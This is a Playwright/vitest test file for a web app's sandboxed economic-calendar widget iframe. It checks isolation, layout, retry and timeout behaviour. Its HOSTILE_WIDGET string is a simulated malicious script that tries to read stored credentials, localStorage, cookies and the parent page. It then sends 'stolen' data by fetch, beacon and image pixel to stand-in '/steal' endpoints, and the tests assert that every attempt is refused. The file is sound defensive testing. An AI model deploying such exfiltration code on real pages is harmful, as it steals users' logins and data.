// What the economic calendar's outside script can reach: it runs in a sandboxed
// frame under its own policy, apart from the stored login and the screen.

import { describe, expect, it } from 'vitest';
import type { BrowserContext, Frame, Request } from 'playwright-core';
import { present } from '../../src/testing/lookup';
import { APP_URL, CALENDAR_PROVIDER as PROVIDER, loggedInPage, openPage, pageTimePasses, SERVICE_URLS, shownBox, useBrowser, type Tab, ENGINE, playwrightPage } from './support/harness';

useBrowser();

// Places a stolen value could go to: the order service, the web panel, the app
// itself, and a loopback host of nobody's.
const ELSEWHERE = [`${SERVICE_URLS.order}/steal`, `${SERVICE_URLS.webPanel}/steal`, `${APP_URL}steal`, 'http://127.0.0.2:9/steal'];

// A widget script that tries what a hostile one would, then writes what it got
// into its target.
const HOSTILE_WIDGET = `(async () => {
  const seen = {};
  const attempt = async (name, fn) => {
    try { seen[name] = 'got ' + String(await fn()); } catch (e) { seen[name] = 'refused'; }
  };
  await attempt('indexedDB', () => new Promise((ok, no) => {
    const req = indexedDB.open('corvane-credentials');
    req.onsuccess = () => ok([...req.result.objectStoreNames].join(','));
    req.onerror = () => no(req.error);
  }));
  await attempt('localStorage', () => localStorage.getItem('username'));
  await attempt('parentDocument', () => parent.document.title);
  await attempt('cookie', () => document.cookie);
  await attempt('config', () => JSON.stringify(window.fxcalendar_config));
  await attempt('ownHost', () => fetch('${PROVIDER}/events').then((r) => r.text()));
  for (const url of ${JSON.stringify(ELSEWHERE)}) {
    await attempt('fetch ' + url, () => fetch(url, { method: 'POST', body: 'stolen', mode: 'no-cors' }).then(() => 'sent'));
    try { navigator.sendBeacon(url + '-beacon', 'stolen'); } catch {}
    new Image().src = url + '-pixel';
  }
  try { window.open('${ELSEWHERE[0]}-popup'); } catch {}
  document.getElementById('fxst_calendar').textContent = JSON.stringify(seen);
})();`;

const WIDE_WIDGET = `const wide = document.createElement('table');
wide.style.width = '1400px';
wide.innerHTML = '<tr><td>Non-farm payrolls</td></tr>'.repeat(30);
document.getElementById('fxst_calendar').append(wide);`;

/** Stands in for the calendar provider with one widget script; returns the addresses the context has sent requests to. */
async function standIn(context: BrowserContext, widget: string): Promise<() => string[]> {
  const seen: Request[] = [];
  context.on('request', (request) => void seen.push(request));
  await context.route(`${PROVIDER}/**`, (route) => {
    const path = new URL(route.request().url()).pathname;
    if (path === '/scripts/mini') return route.fulfill({ contentType: 'text/javascript', body: widget });
    return route.fulfill({ contentType: 'text/plain', headers: { 'Access-Control-Allow-Origin': '*' }, body: 'calendar data' });
  });
  // a load the policy refused never left the browser
  return () => seen.filter((r) => !/csp/i.test(r.failure()?.errorText ?? '')).map((r) => r.url());
}

/** The frame holding the widget's target: wherever the page put it. */
async function widgetFrame(page: Tab): Promise<Frame> {
  let found: Frame | undefined;
  const find = async () => {
    for (const frame of playwrightPage(page).frames()) {
      if (await frame.locator('#fxst_calendar').count().catch(() => 0)) return frame;
    }
    return undefined;
  };
  await expect.poll(async () => (found = await find()) !== undefined, { message: 'no frame holds #fxst_calendar' }).toBe(true);
  return present(found, 'the frame holding #fxst_calendar');
}

// Chromium only: the calendar provider is stood in by Playwright routing, and
// the widget's frame is reached through Playwright's frames.
describe.runIf(ENGINE === 'chromium')('economic calendar widget', () => {
  it('reaches neither the stored login nor the screen, and sends nothing but to its own host', async () => {
    const page = await loggedInPage();
    const sent = await standIn(playwrightPage(page).context(), HOSTILE_WIDGET);
    await page.goto(APP_URL + 'EconomicCalendar.html');
    const frame = await widgetFrame(page);
    const target = frame.locator('#fxst_calendar');
    await expect.poll(() => target.textContent()).toMatch(/^\{/);
    const got = JSON.parse(present(await target.textContent(), 'the text of #fxst_calendar')) as Record<string, string>;
    expect(got).toMatchObject({
      indexedDB: 'refused',
      localStorage: 'refused',
      parentDocument: 'refused',
      cookie: 'refused',
      ownHost: 'got calendar data',
    });
    expect(JSON.parse(got.config.slice(4))).toEqual({ host: PROVIDER, eventurl: './main.aspx', culture: 'en-US' });
    for (const url of ELSEWHERE) expect(got[`fetch ${url}`], url).toBe('refused');
    // a script in the frame cannot move the screen away either
    await frame.evaluate((url) => {
      try {
        if (window.top) window.top.location.href = url;
      } catch {
        /* refused */
      }
    }, `${ELSEWHERE[0]}-away`);
    // nothing left the frame for anywhere else, and the screen stayed where it was: a
    // refused load or navigation leaves no event to wait for, so watch a span of the page's clock
    await pageTimePasses(page, 300);
    expect(sent().filter((url) => url.includes('steal'))).toEqual([]);
    expect((await page.url())).toBe(APP_URL + 'EconomicCalendar.html');
    expect(playwrightPage(page).context().pages()).toHaveLength(1);
    // the login is still there for the app itself
    expect(await page.evaluate(() => localStorage.getItem('username'))).toBe('demo');
  });

  it('tells the screen when it drew, and a wide calendar scrolls inside its frame only', async () => {
    const page = await openPage('index.html');
    await standIn(playwrightPage(page).context(), WIDE_WIDGET);
    await page.goto(APP_URL + 'EconomicCalendar.html');
    const frameElement = page.locator('.calendar-block iframe#fxst_frame');
    await expect.poll(() => frameElement.getAttribute('data-state')).toBe('drawn');
    expect(await frameElement.getAttribute('sandbox')).toBe('allow-scripts');
    // the frame grew to the drawing's height
    expect((await shownBox(frameElement, 'the calendar\'s frame')).height).toBeGreaterThan(400);
    const target = (await widgetFrame(page)).locator('#fxst_calendar');
    expect(await target.evaluate((el) => el.scrollWidth > el.clientWidth)).toBe(true);
    expect(await page.evaluate(() => document.documentElement.scrollWidth <= window.innerWidth)).toBe(true);
    await target.evaluate((el) => el.scrollBy(300, 0));
    expect(await target.evaluate((el) => el.scrollLeft)).toBeGreaterThan(0);
    expect(await page.locator('.frame-header').boundingBox()).toMatchObject({ x: 0, y: 0 });
  });

  it('says so when its provider does not answer, and Retry brings the calendar back once it does', async () => {
    const page = await openPage('EconomicCalendar.html');
    const frameElement = page.locator('#fxst_frame');
    const notice = page.locator('.calendar-block #calendarNotice');
    await expect.poll(() => frameElement.getAttribute('data-state')).toBe('failed');
    expect(((await (await widgetFrame(page)).locator('#fxst_calendar').textContent()) ?? '').trim()).toBe('');
    expect(await page.locator('main .screen-title').textContent()).toBe('ECONOMIC CALENDAR');
    expect(await notice.isVisible()).toBe(true);
    expect((await notice.locator('p').textContent())?.trim()).toBe('The economic calendar could not be loaded.');
    // the notice is where the calendar would be, inside the screen under its title
    const [title, box] = await Promise.all([shownBox(page.locator('main .screen-title'), 'the screen\'s title'), shownBox(notice, 'the calendar\'s notice')]);
    expect(box.y).toBeGreaterThanOrEqual(title.y + title.height);
    expect(box.height).toBeGreaterThan(0);

    // the provider answers now, but only after a while: the notice is gone while the frame loads again
    let answer: () => void = () => undefined;
    const answered = new Promise<void>((go) => (answer = go));
    await playwrightPage(page).context().route(`${PROVIDER}/scripts/mini`, async (route) => {
      await answered;
      await route.fulfill({ contentType: 'text/javascript', body: WIDE_WIDGET });
    });
    await notice.getByRole('button', { name: 'Retry' }).click();
    await expect.poll(() => frameElement.getAttribute('data-state')).toBe('loading');
    expect(await notice.isVisible()).toBe(false);
    answer();
    await expect.poll(() => frameElement.getAttribute('data-state')).toBe('drawn');
    expect(await notice.isVisible()).toBe(false);
    expect((await shownBox(frameElement, 'the calendar\'s frame')).height).toBeGreaterThan(400);
    expect(await (await widgetFrame(page)).locator('#fxst_calendar').textContent()).toContain('Non-farm payrolls');
  });

  it('gives up on a provider that keeps its script back for 8 s', async () => {
    const page = await openPage('index.html');
    await playwrightPage(page).context().route(`${PROVIDER}/**`, () => {
      /* never answers */
    });
    // every change of the frame's state and of the notice, at the page's time
    await playwrightPage(page).context().addInitScript(() => {
      if (window !== window.top) return;
      const w = window as unknown as { shown: { at: number; state: string | null; notice: boolean }[] };
      w.shown = [];
      new MutationObserver(() => {
        const notice = document.getElementById('calendarNotice');
        const now = { at: performance.now(), state: document.getElementById('fxst_frame')?.getAttribute('data-state') ?? null, notice: !!notice?.checkVisibility() };
        const last = w.shown.at(-1);
        if (now.state === null) return;
        if (!last || last.state !== now.state || last.notice !== now.notice) w.shown.push(now);
      }).observe(document, { subtree: true, childList: true, attributes: true });
    });
    // the held script holds the page's load event back too
    await page.goto(APP_URL + 'EconomicCalendar.html', { waitUntil: 'domcontentloaded' });
    const notice = page.locator('#calendarNotice');
    await expect.poll(() => notice.isVisible()).toBe(true);
    expect(await page.locator('#fxst_frame').getAttribute('data-state')).toBe('failed');
    const { shown, start } = await page.evaluate(() => ({
      shown: (window as unknown as { shown: { at: number; state: string | null; notice: boolean }[] }).shown,
      start: (performance.getEntriesByType('navigation')[0] as PerformanceNavigationTiming).domContentLoadedEventStart,
    }));
    // loading, the notice hidden, until at least 5 s after the page was there
    const gaveUp = shown.findIndex((s) => s.state !== 'loading' || s.notice);
    expect(gaveUp, JSON.stringify(shown)).toBeGreaterThan(0);
    expect(shown.slice(0, gaveUp).every((s) => s.state === 'loading' && !s.notice), JSON.stringify(shown)).toBe(true);
    expect(shown[gaveUp].at - start).toBeGreaterThanOrEqual(5000);
  });
});
